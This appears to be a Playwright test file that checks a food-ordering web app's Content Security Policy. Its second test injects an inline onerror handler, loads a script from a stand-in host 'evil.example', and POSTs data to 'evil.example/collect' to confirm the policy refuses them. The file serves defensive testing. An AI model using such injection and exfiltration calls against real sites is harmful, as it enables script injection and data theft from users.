import { AUTH, SERVICES, expect, openApp, test } from './fixtures';
import { RestaurantCategoryChoicePageObject } from './pages/restaurant-category-choice';
import { TabsPageObject } from './pages/tabs';

/*
 * The built page carries its environment's content security policy. Every browser test fails on anything the policy
 * refuses (see fixtures.ts); here, the policy itself: what it allows for the `local` build, that the builder's own
 * inline handler still runs under it, and that it does refuse what it must.
 */

function directivesOf(policy: string | null): Record<string, string[]> {
  return Object.fromEntries(
    (policy ?? '')
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name = '', ...sources]) => [name, sources]),
  );
}

test.describe('content security policy', () => {
  test('the app opens under the local build’s policy, with its deferred styles switched on', async ({ page }) => {
    await openApp(page);
    const policy = directivesOf(
      await page.locator('head meta[http-equiv="Content-Security-Policy"]').getAttribute('content'),
    );
    expect(policy['script-src']?.[0]).toBe("'self'");
    expect(policy['script-src']).not.toContain("'unsafe-inline'");
    expect(policy['script-src']).not.toContain("'unsafe-eval'");
    expect(policy['connect-src']).toEqual(["'self'", SERVICES, AUTH, 'https://www.google-analytics.com']);
    expect(policy['img-src']).toEqual(["'self'", SERVICES]);
    expect(policy).toMatchObject({
      'default-src': ["'self'"],
      'style-src': ["'self'", "'unsafe-inline'"],
      'worker-src': ["'self'"],
      'manifest-src': ["'self'"],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
      'form-action': ["'none'"],
    });
    // The build inlines the critical styles and loads the rest with `media="print"` and an inline `onload` that
    // switches them on: allowed by its hash, it must still have run.
    const deferred = page.locator('head link[rel="stylesheet"][href^="styles-"]');
    await expect(deferred).toHaveCount(1);
    await expect(deferred).toHaveAttribute('media', 'all');

    const home = new RestaurantCategoryChoicePageObject(page);
    await home.expectCatalogueShown();
    await expect(home.card('RESTAURANTS')).toBeVisible();
    await expect(home.card('FAST FOOD')).toBeVisible();
    const tabs = new TabsPageObject(page);
    await tabs.open('Commandes');
    await tabs.expectActiveTitle('Mes commandes');
    await tabs.open('Mes messages');
    await tabs.open('Mon compte');
    await expect(tabs.activeScreen().getByRole('checkbox', { name: 'Enregistrer mes identifiants' })).toBeVisible();
  });

  test('refuses an injected handler, a foreign script and a call to a foreign server', async ({
    page,
    cspViolations,
  }) => {
    const reached: string[] = [];
    // Were the policy missing, the script would arrive and run: only the policy can keep the flags unset.
    await page.route(/evil\.example/, async (route) => {
      reached.push(route.request().url());
      await route.fulfill({ contentType: 'text/javascript', body: 'window.__foreignScriptRan = true;' });
    });
    await openApp(page);
    await expect(page.getByText('Restaurants', { exact: true }).first()).toBeVisible();

    const outcome = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>;
      const box = document.createElement('div');
      box.innerHTML = '<img src="assets/images/absente.png" alt="" onerror="window.__handlerRan = true">';
      document.body.append(box);
      const script = document.createElement('script');
      script.src = 'https://evil.example/x.js';
      const scriptOutcome = new Promise<string>((settle) => {
        script.onload = () => settle('loaded');
        script.onerror = () => settle('refused');
      });
      document.head.append(script);
      let call = 'answered';
      try {
        await fetch('https://evil.example/collect', { method: 'POST', body: 'v=1' });
      } catch {
        call = 'refused';
      }
      return { script: await scriptOutcome, call, foreignScriptRan: flags['__foreignScriptRan'] === true };
    });
    expect(outcome).toEqual({ script: 'refused', call: 'refused', foreignScriptRan: false });
    await expect.poll(() => cspViolations.join('\n')).toMatch(/inline event handler/);
    expect(cspViolations.join('\n')).toContain('https://evil.example/x.js');
    expect(cspViolations.join('\n')).toContain('https://evil.example/collect');
    expect(await page.evaluate(() => (window as unknown as Record<string, unknown>)['__handlerRan'])).toBeUndefined();
    expect(reached).toEqual([]);
    // Refused on purpose: checked above, so the fixture's own check starts clean.
    cspViolations.splice(0);
  });
});
